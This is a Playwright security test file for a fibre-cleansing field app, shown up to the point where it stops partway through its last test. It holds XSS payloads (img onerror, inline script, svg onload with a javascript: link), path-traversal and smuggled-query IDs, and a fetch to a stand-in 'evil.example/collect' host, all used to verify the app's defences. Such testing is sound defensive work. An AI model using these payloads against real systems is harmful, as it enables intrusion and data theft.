// Hostile input against the built app: backend texts holding markup are shown as text on every
// screen and alert, values from the backend or a scan cannot change which operation is called or
// what the map hand-off opens, the password leaves no trace, and the content policy holds.
import { type BrowserContext, type Locator, type Page } from '@playwright/test';
import { Keys } from '../src/platform/keys';
import { MAX_SHOWN_TEXT } from '../src/platform/shown-text';
import { cameraShowing, useCameraShowing } from './qr-clip';
import {
  choose,
  DEMO,
  expect,
  loadedStatus,
  openAlert,
  patchService,
  screen,
  signIn,
  skipTerms,
  submitLogin,
  tapAlert,
  test,
  waitNotBusy,
} from './driver';

// Each payload announces itself if it ever runs: a dialog saying "pwned", a flag on the window, or
// a request for the image "x".
const IMG = `<img src=x onerror="alert('pwned')">`;
/**
 * A script element that gets in through innerHTML is parsed but does not run, so the flag alone
 * would miss it. That is why expectInert also looks for script elements without a src.
 */
const SCRIPT = `<script>window.korvPwned = 1</script>`;
/**
 * Carries two triggers: the onload handler fires as soon as the element is built, while the
 * javascript: link needs a tap. expectInert finds the built element by its onload attribute,
 * whether or not the handler ran.
 */
const SVG = `<svg onload="window.korvPwned = 2"><a href="javascript:alert('pwned')">tap</a></svg>`;
/**
 * Shows whether a text was parsed as HTML even when no element results. Parsed once, the opening
 * entity sequence would turn into a literal b tag and the doubled ampersand entity would lose one
 * level, so a comparison with this raw string would fail.
 */
const ENTITIES = '&lt;b&gt;bold&lt;/b&gt; &amp;amp; &#60;i&#62; &nbsp;';
/**
 * Starts with a right-to-left override and its closing mark, then mixes two right-to-left scripts
 * with emoji built from several code points. The tests expect it back in the same character order,
 * however the browser draws it.
 */
const RTL = '\u202Eمرحبا\u202C שלום 👷🏽‍♀️ 🇲🇾';
/**
 * 14 characters repeated 400 times plus the three of END make 5603 characters. END marks the tail:
 * finding it on a screen shows the text was not cut there, while alerts and toasts are expected to
 * cut it.
 */
const LONG = `${'Jalan Panjang '.repeat(400)}END`;
const PORT_NAME = `1${IMG}`;
// Port choices drop quotes, commas and brackets by rule; this one keeps its markup through that.
const IMG_BARE = '<img src=x onerror=alert(`pwned`)>';

/**
 * Fields the page's window gains during a test. korvPwned stays undefined unless a payload runs;
 * the two arrays are created by prepare and live only as long as the loaded document.
 */
type Probe = Window & { korvPwned?: number; korvOpened?: string[]; korvCsp?: string[] };

/**
 * The lists live in the test process and keep growing across page loads. A test that cares about
 * one step notes requests.length before it and slices from there afterwards.
 */
interface Watch {
  dialogs: string[];
  requests: string[];
  console: string[];
}

/** What the page did that a test may not allow: dialogs, requests, console lines and page errors. */
function watch(page: Page): Watch {
  const w: Watch = { dialogs: [], requests: [], console: [] };
  // Once a dialog listener is registered, Playwright no longer dismisses dialogs by itself.
  // Without the dismiss call, a payload's alert would block the page and the test would hang
  // instead of failing with the recorded message.
  page.on('dialog', (d) => {
    w.dialogs.push(d.message());
    void d.dismiss();
  });
  page.on('request', (r) => void w.requests.push(r.url()));
  page.on('console', (m) => void w.console.push(m.text()));
  // Uncaught page errors share the console list under a fixed prefix, which the tests filter on.
  // Keep the prefix and those filters in step.
  page.on('pageerror', (e) => void w.console.push(`pageerror: ${e.message}`));
  return w;
}

// The camera of this file's browser shows a registered tag.
const TAG = '12345678';
useCameraShowing(TAG);

/** Records policy violations, and the map hand-off's address instead of following it. */
async function prepare(target: Page | BrowserContext): Promise<void> {
  // An init script runs in each new document before the page's own scripts, so violations during
  // start-up are caught too. It also means both arrays start empty again after a navigation: check
  // for violations before loading the page anew.
  await target.addInitScript(() => {
    const w = window as Probe;
    w.korvCsp = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      w.korvCsp?.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample}`),
    );
    w.korvOpened = [];
    // Stands in for the real window.open, so a geo: address is noted and not handed to the system.
    // Returning null is what a browser does when it opens no window.
    w.open = (url?: string | URL) => {
      w.korvOpened?.push(String(url));
      return null;
    };
  });
}

// Reaches the page fixture only. A test that launches its own browser has to call prepare on its
// own context.
test.beforeEach(async ({ page }) => {
  await prepare(page);
});

/** Nothing hostile ran or was built: no payload element, handler attribute, flag, dialog or request. */
async function expectInert(page: Page, w: Watch): Promise<void> {
  const found = await page.evaluate(() => {
    const hits: string[] = [];
    // querySelectorAll stops at shadow boundaries, and Ionic components draw much of their content
    // inside shadow roots. The recursion follows each open root it meets, so a payload built
    // inside an alert or toast is found as well.
    const visit = (root: Document | ShadowRoot) => {
      for (const el of root.querySelectorAll('*')) {
        const tag = el.tagName.toLowerCase();
        // Matches a src of exactly x or one ending in /x, so an ordinary name such as box does not
        // count.
        if (tag === 'img' && /(^|\/)x$/.test(el.getAttribute('src') ?? '')) hits.push('img src=x');
        if (tag === 'script' && !el.hasAttribute('src')) hits.push('inline script');
        if (tag === 'svg' && el.hasAttribute('onload')) hits.push('svg onload');
        // Counts an inline handler on whatever element carries it, the app's own included. A
        // template that gained an onclick attribute would therefore fail these tests.
        for (const a of el.attributes) if (/^on/i.test(a.name)) hits.push(`${tag} ${a.name}`);
        if (el.shadowRoot) visit(el.shadowRoot);
      }
    };
    visit(document);
    const w = window as Probe;
    if (w.korvPwned !== undefined) hits.push(`korvPwned=${w.korvPwned}`);
    return hits;
  });
  expect(found).toEqual([]);
  expect(w.dialogs.filter((d) => d.includes('pwned'))).toEqual([]);
  // Looks at the path alone: on a page at the root the payload's image resolves to /x, with or
  // without a query. This catches an image that was requested and then removed before the DOM was
  // inspected.
  expect(w.requests.filter((u) => /\/x$/.test(new URL(u).pathname))).toEqual([]);
}

/**
 * The recorder must have been installed for this to pass: without prepare the value is undefined,
 * which does not equal an empty array. It covers the current document only, since a reload starts
 * a new list.
 */
async function expectNoPolicyViolation(page: Page): Promise<void> {
  expect(await page.evaluate(() => (window as Probe).korvCsp)).toEqual([]);
}

/** Home menu to the FDP status screen of a point typed by its three parts. */
async function typePoint(page: Page, fdpId: string): Promise<void> {
  await screen(page, 'HomepagePage').getByRole('button', { name: 'FDP CLEANSING', exact: true }).click();
  const id = screen(page, 'CleansingPage');
  const parts = fdpId.split('_');
  // The number of parts picks the form: DK_C002_DP0035 splits into three and keeps the preselected
  // choice, WMU_C999_013_DP0001 splits into four and needs ODP.
  if (parts.length === 4) await id.locator('ion-radio', { hasText: 'ODP' }).click();
  const boxes = id.locator('ion-input.korv-part input');
  // Waits until the form shows as many boxes as there are parts. Filling straight after the radio
  // tap could write into boxes of the previous layout.
  await expect(boxes).toHaveCount(parts.length);
  for (const [i, part] of parts.entries()) await boxes.nth(i).fill(part);
  // Returns right after the tap, without waiting for the reply, so a caller can look at either the
  // status alert or a refusal. Callers that need the loaded screen wait for it themselves.
  await id.getByRole('button', { name: 'GET FDP INFO' }).click();
}

test.describe('backend texts holding markup', () => {
  test('are shown as text on the status table, its alerts, customer info and the cleansing of a port', async ({
    page,
    request,
  }) => {
    test.setTimeout(120_000);
    const w = watch(page);
    await patchService(request, {
      points: {
        DK_C002_DP0035: {
          address: `${IMG} ${RTL}`,
          ports: { '1': { name: PORT_NAME, portStatus: SCRIPT, kvdPortName: RTL } },
        },
      },
      customers: {
        HS35001: { loginId: ENTITIES, address: LONG, serviceType: SVG, vobbNumber: RTL },
      },
      replies: { getFDPStatus: { status: `${SCRIPT}${ENTITIES}` } },
    });
    await signIn(page);
    await typePoint(page, 'DK_C002_DP0035');

    const status = screen(page, 'FdpstatusPage');
    await expect(openAlert(page).locator('.alert-message, .alert-sub-title').first()).toContainText(SCRIPT);
    await expect(openAlert(page)).toContainText(ENTITIES);
    await expectInert(page, w);
    await tapAlert(page, 'PROCEED CLEANSING');

    const row = status.locator('.port-row').first();
    await expect(row).toContainText(PORT_NAME);
    await expect(row).toContainText(SCRIPT);
    await expect(row).toContainText(ENTITIES);
    await expect(row).toContainText(RTL);
    await expectInert(page, w);

    // The map prompt shows the address.
    await status.locator('.fdp-id').click();
    await expect(openAlert(page)).toContainText(`${IMG} ${RTL}`);
    await expectInert(page, w);
    await tapAlert(page, 'CANCEL');

    // Customer info of the port.
    await row.click();
    await expect(openAlert(page)).toContainText('Port Info');
    await openAlert(page).locator('button.alert-button').first().click();
    const info = screen(page, 'CustomerinfoPage');
    await expect(info).toBeVisible();
    await waitNotBusy(page);
    for (const text of [ENTITIES, SVG, RTL, 'END']) await expect(info).toContainText(text);
    await expectInert(page, w);
    await info.getByRole('button', { name: 'CLOSE' }).click();

    // The port, by its hostile name, through selection, both prompts and the result card.
    await status.getByRole('button', { name: 'CLEANSING' }).click();
    const select = screen(page, 'SelectportPage');
    const box = select.locator('.korv-port-line').first();
    await expect(box.locator('.korv-port-name')).toHaveText(PORT_NAME);
    await box.click();
    await select.getByRole('button', { name: 'SELECT PORT' }).click();
    await expect(openAlert(page).locator('.alert-title')).toHaveText(`Port: ${PORT_NAME} has drop cable ?`);
    await expectInert(page, w);
    await openAlert(page).locator('button.alert-radio-button', { hasText: 'YES' }).click();
    await tapAlert(page, 'PROCEED');
    await expect(openAlert(page).locator('.alert-message')).toHaveText(
      `Please clamp the Korvaline before proceed at Port: ${PORT_NAME}`,
    );
    await tapAlert(page, 'OK');
    await waitNotBusy(page);
    const result = screen(page, 'FdpresultPage');
    await expect(result.locator('ion-card', { hasText: 'DETECTED PORT' })).toContainText('MATCH');
    await expect(result).toContainText(PORT_NAME);
    await result.getByRole('button', { name: 'OK' }).click();
    const report = screen(page, 'CleansereportPage');
    await expect(report.locator('.korv-report-row:not(.korv-report-head)')).toHaveCount(1);
    await expect(report).toContainText(PORT_NAME);
    await waitNotBusy(page);

    await expectInert(page, w);
    await expectNoPolicyViolation(page);
    expect(w.console.filter((l) => l.startsWith('pageerror'))).toEqual([]);
  });

  test('in a refusal at sign-in and an unknown point are shown as text, runaway texts capped', async ({
    page,
    request,
    service,
  }) => {
    const w = watch(page);
    await patchService(request, {
      replies: {
        authenticateUser: { errNo: '01', errMsg: `IMEI ${IMG}${SVG}${LONG}` },
      },
    });
    await submitLogin(page, DEMO.staff, DEMO.password);
    await expect(openAlert(page)).toContainText(`IMEI ${IMG}${SVG}`);
    // This message reaches the alert whole: the alert itself caps it.
    const message = (await openAlert(page).locator('.alert-message').textContent()) ?? '';
    expect(message.length).toBeLessThanOrEqual(MAX_SHOWN_TEXT + 1);
    expect(message).toContain('…');
    await expectInert(page, w);
    await tapAlert(page, 'Cancel');

    service.sim.reset();
    await patchService(request, {
      replies: { getFDPOLTInfo: { errNo: '1', errMsg: `${SCRIPT}${LONG}${LONG}` } },
    });
    await page.goto('/');
    await signIn(page);
    await typePoint(page, 'DK_C002_DP0035');
    const toast = page.locator('ion-toast').last();
    await expect(toast).toContainText(SCRIPT);
    const shown = await toast.evaluate((t) => (t.shadowRoot ?? t).textContent ?? '');
    expect(shown.length).toBeLessThanOrEqual(MAX_SHOWN_TEXT + 1);
    expect(shown).toContain('…');
    await expectInert(page, w);
    await expectNoPolicyViolation(page);
  });
});

/** The status screen of a point, its status alert closed, for the roads below. */
async function openStatus(page: Page, fdpId: string): Promise<Locator> {
  await signIn(page);
  await typePoint(page, fdpId);
  return loadedStatus(page);
}

const HOSTILE_TEXTS: { name: string; patch: unknown; run: (page: Page) => Promise<void> }[] = [
  {
    name: 'manual tracing: the detected-port choice and the JSON text of the change',
    patch: { points: { WMU_C999_013_DP0001: { ports: { '4': { name: `4${IMG_BARE}` } } } } },
    run: async (page) => {
      const status = await openStatus(page, 'WMU_C999_013_DP0001');
      await status.locator('.port-row').nth(2).click();
      await tapAlert(page, 'PROCEED');
      const tracing = screen(page, 'ManualtracingPage');
      await choose(page, tracing.locator('ion-select'), `4${IMG_BARE}`);
      await expect(tracing).toContainText('HSW104');
      await tracing.getByRole('button', { name: 'UPDATE' }).click();
      await expect(openAlert(page).locator('.alert-sub-title')).toContainText(`port 4${IMG_BARE} to`);
    },
  },
  {
    name: 'FDP finder: the detected port of the adjacent DP',
    patch: { points: { DK_C002_DP0036: { ports: { '7': { name: `7${SCRIPT}` } } } } },
    run: async (page) => {
      const status = await openStatus(page, 'DK_C002_DP0034');
      await status.locator('.port-row').nth(1).click();
      await tapAlert(page, 'PROCEED');
      const finder = screen(page, 'FdpfinderPage');
      await waitNotBusy(page);
      await openAlert(page).locator('button.alert-radio-button', { hasText: 'YES' }).click();
      await tapAlert(page, 'PROCEED');
      await tapAlert(page, 'OK');
      await waitNotBusy(page);
      await expect(finder.locator('.korv-card', { hasText: 'DETECTED PORT' })).toContainText(`7${SCRIPT}`);
      await finder.getByRole('button', { name: 'OK', exact: true }).click();
      await waitNotBusy(page);
      await expect(screen(page, 'CleansereportPage')).toContainText(`7${SCRIPT}`);
    },
  },
  {
    name: 'report faulty: the port and the message of the change',
    patch: {
      points: { DK_C002_DP0035: { ports: { '1': { name: `1${SVG}` } } } },
      replies: { manualChangeLogicalPort: { errMsg: `${IMG}${RTL}` } },
    },
    run: async (page) => {
      const status = await openStatus(page, 'DK_C002_DP0035');
      await status.locator('.port-row').first().click();
      await tapAlert(page, 'SET FAULTY');
      const faulty = screen(page, 'SetfaultyPage');
      await expect(faulty).toContainText(`1${SVG}`);
      await choose(page, faulty.locator('ion-select'), 'FAULTY');
      await faulty.getByRole('button', { name: 'UPDATE' }).click();
      await expect(openAlert(page).locator('.alert-sub-title')).toHaveText(JSON.stringify(`${IMG}${RTL}`));
    },
  },
  {
    name: 'QR registration and tag lookup: the backend messages',
    patch: {
      replies: {
        registerQRTagCode: { errNo: '01', errMsg: `${SCRIPT}${ENTITIES}` },
        getFDPIdByQRTagCode: { errNo: '01', FDP_ID: '', errMsg: `${IMG}${RTL}` },
      },
    },
    run: async (page) => {
      await signIn(page);
      await screen(page, 'HomepagePage').getByRole('button', { name: 'QR CODE REGISTRATION' }).click();
      const reg = screen(page, 'RegisterqrcodePage');
      const boxes = reg.locator('ion-input.korv-part input');
      for (const [i, part] of ['DK', 'C002', 'DP0035'].entries()) await boxes.nth(i).fill(part);
      await reg.getByRole('button', { name: 'Scan QR Code' }).click();
      await expect(reg.getByRole('textbox', { name: 'QR Code' })).toHaveValue(TAG);
      await reg.getByRole('button', { name: 'QR CODE REGISTRATION' }).click();
      await tapAlert(page, 'OK');
      await waitNotBusy(page);
      await expect(openAlert(page).locator('.alert-sub-title')).toHaveText(`${SCRIPT}${ENTITIES}`);
      await tapAlert(page, 'OK');

      await page.getByRole('button', { name: 'Back' }).click();
      await screen(page, 'HomepagePage').getByRole('button', { name: 'FDP CLEANSING', exact: true }).click();
      await screen(page, 'CleansingPage').getByRole('button', { name: 'SCAN QR CODE' }).click();
      await expect(page.locator('ion-toast').last()).toContainText(`${IMG}${RTL}`);
    },
  },
  {
    name: 'port update: FAM cleanse result and FAM manual tracing on a neighbouring DP',
    patch: {
      points: {
        WMU_C999_013_DP0001: { ports: { '9': { name: `9${IMG_BARE}` } } },
        WMU_C999_013_DP0002: { ports: { '4': { name: `4${SCRIPT}` } } },
      },
    },
    run: async (page) => {
      await signIn(page);
      await screen(page, 'HomepagePage')
        .getByRole('button', { name: 'Port Update (MANUAL ASSIGN)', exact: true })
        .click();
      const id = screen(page, 'AssurancePage');
      await id.locator('ion-radio', { hasText: 'ODP' }).click();
      const boxes = id.locator('ion-input.korv-part input');
      for (const [i, part] of ['WMU', 'C999', '013', 'DP0001'].entries()) await boxes.nth(i).fill(part);
      await id.getByRole('button', { name: 'GET FDP INFO' }).click();
      const status = await loadedStatus(page);
      await expect(status.locator('.port-row').nth(8)).toContainText(`9${IMG_BARE}`);
      await status.getByRole('button', { name: 'NEXT' }).click();
      const select = screen(page, 'SelectportPage');
      const box = select.locator('.korv-port-line').nth(8);
      await expect(box.locator('.korv-port-name')).toHaveText(`9${IMG_BARE}`);
      // However long the name, its box stays on the screen.
      const edge = await box.getByRole('checkbox').evaluate((el) => el.getBoundingClientRect().right);
      expect(edge).toBeLessThanOrEqual(page.viewportSize()?.width ?? 0);
      await box.click();
      await select.getByRole('button', { name: 'SELECT PORT' }).click();
      await expect(openAlert(page).locator('.alert-title')).toHaveText(`Port: 9${IMG_BARE} has drop cable ?`);
      await openAlert(page).locator('button.alert-radio-button', { hasText: 'YES' }).click();
      await tapAlert(page, 'PROCEED');
      await expect(openAlert(page).locator('.alert-message')).toContainText(`Port: 9${IMG_BARE}`);
      await tapAlert(page, 'OK');
      await waitNotBusy(page);
      await expect(page.locator('ion-toast').last()).toContainText(`port 9${IMG_BARE};`);
      await expect(screen(page, 'FamFdpresultPage')).toContainText('NO POWER DROP');
      await expect(openAlert(page)).toContainText('Power drop not detected');
      await tapAlert(page, 'OK');
      const tracing = screen(page, 'FamManualtracingPage');
      await expect(tracing).toContainText(`9${IMG_BARE}`);
      await tracing.locator('ion-input.korv-dp-input input').fill('DP0002');
      await tracing.getByRole('button', { name: 'Search DP' }).click();
      await waitNotBusy(page);
      await tracing.locator('ion-select').click();
      await page.locator('ion-popover .select-interface-option', { hasText: `4${SCRIPT}` }).click();
      await expect(tracing.locator('.korv-pair', { hasText: 'HSNUMBER' }).locator('.korv-new')).toHaveText(
        'HSW204',
      );
      await tracing.getByRole('button', { name: 'UPDATE' }).click();
      await expect(openAlert(page).locator('.alert-title')).toContainText(`4${SCRIPT}`);
    },
  },
  {
    name: 'cleanse report and decision report: every member of the report rows',
    patch: {
      replies: Object.fromEntries(
        ['getFDPPortStatus', 'POST getFinalReport'].map((op) => [
          op,
          {
            errNo: '00',
            errMsg: 'SUCCESS',
            FdpPortStatus: Array.from({ length: 8 }, (_, i) => ({
              portName: `${i + 1}${IMG}`,
              oldPortName: RTL,
              dropCable: 'YES',
              granitePortStatus: SCRIPT,
              status: ENTITIES,
              KalvionStatus: SVG,
              staffId: 'T100001',
              updatedTimestamp: '2026-12-22 10:00:00',
            })),
          },
        ]),
      ),
    },
    run: async (page) => {
      const status = await openStatus(page, 'DK_C002_DP0035');
      await status.getByRole('button', { name: 'CLEANSING' }).click();
      const select = screen(page, 'SelectportPage');
      await select.locator('.korv-port-line').first().click();
      await select.getByRole('button', { name: 'SELECT PORT' }).click();
      await openAlert(page).locator('button.alert-radio-button', { hasText: 'YES' }).click();
      await tapAlert(page, 'PROCEED');
      await tapAlert(page, 'OK');
      await waitNotBusy(page);
      await screen(page, 'FdpresultPage').getByRole('button', { name: 'OK' }).click();
      const report = screen(page, 'CleansereportPage');
      await expect(report.locator('.korv-report-row:not(.korv-report-head)')).toHaveCount(8);
      for (const text of [`8${IMG}`, RTL, SCRIPT, ENTITIES]) await expect(report).toContainText(text);
      await expect(openAlert(page).locator('.alert-title')).toHaveText('Kalvion Report');
      await tapAlert(page, 'UPDATE');
      const decision = screen(page, 'KalvreportPage');
      await waitNotBusy(page);
      for (const text of [`8${IMG}`, SVG]) await expect(decision).toContainText(text);
    },
  },
];

test.describe('backend texts holding markup, on the other screens', () => {
  for (const hostile of HOSTILE_TEXTS)
    test(hostile.name, async ({ page, request }) => {
      // The listeners must be attached before the walk begins, or dialogs and requests from its
      // first steps would go unrecorded.
      const w = watch(page);
      await patchService(request, hostile.patch);
      await hostile.run(page);
      await expectInert(page, w);
      await expectNoPolicyViolation(page);
      expect(w.console.filter((l) => l.startsWith('pageerror'))).toEqual([]);
    });
});

test.describe('values that try to reach another operation', () => {
  // Put into a path unescaped, the leading dots and slash would climb to another operation, the
  // question mark would start a query and the hash would cut off the rest. encodeURIComponent
  // turns /, ? and # into %2F, %3F and %23, which leaves a single segment.
  const HOSTILE_ID = '../getFDPStatus/DK_C002_DP0035?errNo=00#x';

  test('a port ID from the backend stays one segment of the customer lookup; ".." is never sent', async ({
    page,
    request,
  }) => {
    const w = watch(page);
    await patchService(request, {
      points: { DK_C002_DP0035: { ports: { '1': { portId: HOSTILE_ID }, '2': { portId: '..' } } } },
    });
    await signIn(page);
    await typePoint(page, 'DK_C002_DP0035');
    const status = await loadedStatus(page);

    // Sign-in and the loading of the point have already sent requests. From this mark on, the
    // lookups started by the two port taps can be judged alone.
    const before = w.requests.length;
    await status.locator('.port-row').nth(0).click();
    await openAlert(page).locator('button.alert-button').first().click();
    const info = screen(page, 'CustomerinfoPage');
    await waitNotBusy(page);
    await expect(info).toContainText('dk35001@korvanet');
    await info.getByRole('button', { name: 'CLOSE' }).click();

    await status.locator('.port-row').nth(1).click();
    await openAlert(page).locator('button.alert-button').first().click();
    await waitNotBusy(page);
    // Port 2 carries the ID "..", which encodeURIComponent leaves as it is and a URL parser
    // resolves as a step up. Escaping cannot help there, so the app must answer with a toast and
    // send nothing.
    await expect(page.locator('ion-toast').last()).toBeVisible();

    const service = w.requests.slice(before).filter((u) => !/\/assets\//.test(u));
    // Comparing the whole list, not searching it, proves two things at once: port 1 sent exactly
    // one request, and port 2 sent none.
    expect(service).toEqual([
      `${new URL(page.url()).origin}/getCustomerInfo/${encodeURIComponent(HOSTILE_ID)}`,
    ]);
    // The browser's list shows what was sent, the simulator's log what arrived. Checking both also
    // covers a path that would be changed on the way.
    const log = (await (await request.get('/__sim/requests')).json()) as {
      requests: { operation: string; path: string }[];
    };
    expect(log.requests.filter((r) => r.operation === 'getCustomerInfo').map((r) => r.path)).toEqual([
      `/getCustomerInfo/${encodeURIComponent(HOSTILE_ID)}`,
    ]);
    await expectNoPolicyViolation(page);
  });

  test('the map hand-off opens only its query, whatever the address holds', async ({ page, request }) => {
    const address = `Jalan 5&q=evil#frag?z=1 /../ javascript:alert('pwned') ${IMG}`;
    await patchService(request, { points: { WMU_C019_DP0001: { address } } });
    await signIn(page);
    await typePoint(page, 'WMU_C019_DP0001');
    const status = await loadedStatus(page);
    await status.locator('.fdp-pin').click();
    await tapAlert(page, 'OK');
    // The opening follows the tap asynchronously, hence the poll. The count of 1 also rules out a
    // second hand-off.
    await expect.poll(() => page.evaluate(() => (window as Probe).korvOpened?.length)).toBe(1);
    const [opened = ''] = (await page.evaluate(() => (window as Probe).korvOpened)) ?? [];
    expect(opened.startsWith('geo:0,0?q=')).toBe(true);
    const query = opened.slice('geo:0,0?q='.length);
    // A raw &, #, ? or / would let the address add parameters or end the query early. The decoding
    // check that follows makes sure nothing was dropped to get there: the full address must come
    // back.
    expect(query).not.toMatch(/[&#?/ ]/);
    expect(decodeURIComponent(query)).toBe(address);
    await expectNoPolicyViolation(page);
  });
});

test.describe('a tag whose lookup names a point with path characters', () => {
  const TAG_POINT = '../getFDPStatus/DK_C002_DP0035?errNo=00#x';

  test('a point ID from a tag lookup stays one segment of every call of the status screen', async ({
    page,
    request,
  }) => {
    await patchService(request, {
      replies: { getFDPIdByQRTagCode: { FDP_ID: TAG_POINT, errNo: '00', errMsg: 'SUCCESS' } },
    });
    await signIn(page);
    await screen(page, 'HomepagePage').getByRole('button', { name: 'FDP CLEANSING', exact: true }).click();
    await screen(page, 'CleansingPage').getByRole('button', { name: 'SCAN QR CODE' }).click();
    await expect(screen(page, 'FdpstatusPage')).toBeVisible();
    await waitNotBusy(page);
    const log = (await (await request.get('/__sim/requests')).json()) as {
      requests: { operation: string; path: string }[];
    };
    // Sign-in and the tag lookup run before the hostile point ID is known to the app, so they are
    // left out. What remains are the calls that carry the ID.
    const after = log.requests.filter(
      (r) => r.operation !== 'authenticateUser' && r.operation !== 'getFDPIdByQRTagCode',
    );
    // With an empty list the loop below would pass without checking anything.
    expect(after.length).toBeGreaterThan(0);
    for (const r of after) {
      const segments = r.path.split('/');
      // A path like /operation/id splits into an empty string, the operation and the ID, which
      // makes 3. Each unescaped slash in the ID would add another segment.
      expect(segments.length, r.path).toBe(3);
      // Case is levelled on both sides, so the check is about the characters of the ID and not
      // about whether the app changes its case.
      expect(decodeURIComponent(segments[2] ?? '').toUpperCase()).toBe(TAG_POINT.toUpperCase());
    }
    expect(after.map((r) => r.operation)).not.toContain('getFDPStatus');
    await expectNoPolicyViolation(page);
  });
});

test('a scanned code holding path characters is refused on the device: nothing is sent or stored', async ({
  playwright,
  baseURL,
  request,
}) => {
  // A browser of its own, whose camera shows the hostile code.
  const browser = await playwright.chromium.launch(cameraShowing('1234/../getFDPStatus?x=1#..'));
  try {
    // The fixtures do not apply to a browser launched by hand, so base address, viewport, accepted
    // terms and recorders are set here. Terms and recorders go on the context before the page is
    // created, so they are in force from its first load.
    const context = await browser.newContext({ baseURL, viewport: { width: 390, height: 844 } });
    await skipTerms(context);
    await prepare(context);
    const page = await context.newPage();
    const w = watch(page);
    await signIn(page);
    await screen(page, 'HomepagePage').getByRole('button', { name: 'FDP CLEANSING', exact: true }).click();
    const before = w.requests.length;
    await screen(page, 'CleansingPage').getByRole('button', { name: 'SCAN QR CODE' }).click();
    await expect(openAlert(page)).toContainText('SCAN RESULT');
    await tapAlert(page, 'OK');
    const log = (await (await request.get('/__sim/requests')).json()) as {
      requests: { operation: string }[];
    };
    expect(log.requests.map((r) => r.operation)).toEqual(['authenticateUser']);
    // The page may still fetch static files and the scanner's WebAssembly during the step;
    // anything else would be a request caused by the code.
    expect(w.requests.slice(before).filter((u) => !/\/assets\/|\.wasm$/.test(u))).toEqual([]);
    // getItem returns null only for a key that does not exist, so even an empty value stored under
    // it would fail. The key is passed in as an argument because the function runs in the page and
    // cannot see the test's variables.
    expect(await page.evaluate((k: string) => localStorage.getItem(k), Keys.QRCODE)).toBeNull();
    await expectNoPolicyViolation(page);
  } finally {
    await browser.close();
  }
});

test.describe('the password', () => {
  test('is in no storage, console line, address or DOM node after sign-in, and only sign-in sends it', async ({
    page,
    request,
  }) => {
    const w = watch(page);
    await signIn(page);
    await typePoint(page, 'DK_C002_DP0035');
    await loadedStatus(page);

    const traces = await page.evaluate(async (secret) => {
      const hits: string[] = [];
      for (const store of [localStorage, sessionStorage])
        for (let i = 0; i < store.length; i++) {
          const key = store.key(i) ?? '';
          if (`${key}=${store.getItem(key)}`.includes(secret)) hits.push(`storage ${key}`);
        }
      if (document.cookie.includes(secret)) hits.push('cookie');
      if (location.href.includes(secret)) hits.push('address');
      // databases() is optional because some browsers lack it. The contents are not searched; the
      // mere existence of a database counts as a trace, so an app that starts using IndexedDB
      // needs this check extended.
      const dbs = (await indexedDB.databases?.()) ?? [];
      if (dbs.length > 0) hits.push(`indexedDB ${dbs.map((d) => d.name).join(',')}`);
      const visit = (root: Document | ShadowRoot) => {
        for (const el of root.querySelectorAll('*')) {
          // What is typed into a field lives in its value property and appears in neither
          // attributes nor text, so it is read separately. toString covers elements whose value is
          // a number.
          if ((el as HTMLInputElement).value?.toString().includes(secret))
            hits.push(`value of ${el.tagName}`);
          for (const a of el.attributes) if (a.value.includes(secret)) hits.push(`${el.tagName}[${a.name}]`);
          if (el.shadowRoot) visit(el.shadowRoot);
        }
        // The textContent of a document node is null by the DOM standard, so the root element is
        // read instead. A shadow root returns its own text directly.
        if (
          (root instanceof Document ? root.documentElement.textContent : root.textContent)?.includes(secret)
        )
          hits.push('text');
      };
      visit(document);
      return hits;
    }, DEMO.password);
    expect(traces).toEqual([]);
    expect(w.console.filter((l) => l.includes(DEMO.password))).toEqual([]);
    expect(w.requests.filter((u) => u.includes(DEMO.password))).toEqual([]);

    const log = (await (await request.get('/__sim/requests')).json()) as {
      requests: { operation: string; body: unknown }[];
    };
    // JSON.stringify gives undefined for an undefined body, on which includes would throw; the
    // null fallback covers requests without one. Bodies are judged from the service's log because
    // the browser-side list holds addresses only.
    const carrying = log.requests.filter((r) => JSON.stringify(r.body ?? null).includes('password'));
    expect(carrying.map((r) => r.operation)).toEqual(['authenticateUser']);
    await expectNoPolicyViolation(page);
  });

  test('the session store holds only the keys the app writes', async ({ page }) => {
    await signIn(page);
    await typePoint(page, 'DK_C002_DP0035');
    const status = await loadedStatus(page);
    await status.getByRole('button', { name: 'CLEANSING' }).click();
    await expect(screen(page, 'SelectportPage')).toBeVisible();
    const keys = await page.evaluate(() => Object.keys(localStorage));
    // "_capuid" is the device identifier the browser's device plugin keeps for itself.
    const allowed = new Set<string>([...Object.values(Keys), '_capuid']);
    expect(keys.filter((k) => !allowed.has(k))).toEqual([]);
    // The check above would also pass on an empty store. This one requires that the walk really
    // wrote its keys, so the store was inspected in use.
    expect(keys).toEqual(
      expect.arrayContaining([Keys.persistUname, Keys.UUID, Keys.FDPID, Keys.fdpportinfo]),
    );
    expect(await page.evaluate(() => Object.keys(sessionStorage))).toEqual([]);
    await expectNoPolicyViolation(page);
  });
});

test.describe('the content policy', () => {
  test('blocks an injected inline script, a foreign image and a request to a foreign host', async ({
    page,
  }) => {
    await page.goto('/');
    await expect(screen(page, 'LoginPage')).toBeVisible();
    // When the policy blocks the tag, addScriptTag rejects. The rejection is expected here and
    // swallowed; the verdict comes from the recorded violation and the flag that must stay unset.
    await page.addScriptTag({ content: 'window.korvPwned = 3' }).catch(() => undefined);
    await page.evaluate(() => {
      const img = document.createElement('img');
      img.src = 'https://evil.example/pixel.png';
      document.body.append(img);
      return fetch('https://evil.example/collect').catch(() => undefined);
    });
    // Violation events arrive asynchronously and in no fixed order, so the test polls and uses
    // arrayContaining. Each entry begins with the directive's name, which the split on spaces
    // picks out.
    await expect
      .poll(async () =>
        (await page.evaluate(() => (window as Probe).korvCsp ?? [])).map((v) => v.split(' ')[0]),
      )
      .toEqual(expect.arrayContaining(['script-src-elem', 'img-src', 'connect-src']));
    expect(await page.evaluate(() => (window as Probe).korvPwned)).toBeUndefined();
  });

  test('raises no violation on the normal roads: sign-in, a point, its table, registration with a scan', async ({
    page,
  }) => {
    const w = watch(page);
    await signIn(page);
    await typePoint(page, 'DK_C002_DP0035');
    await loadedStatus(page);
    // Has to come before the page is loaded again, because the new document starts with an empty
    // violation list.
    await expectNoPolicyViolation(page);

    await page.goto('/');
    await signIn(page);
    await screen(page, 'HomepagePage').getByRole('button', { name: 'QR CODE REGISTRATION' }).click();
    const reg = screen(page, 'RegisterqrcodePage');
    await reg.getByRole('button', { name: 'Scan QR Code' }).click();
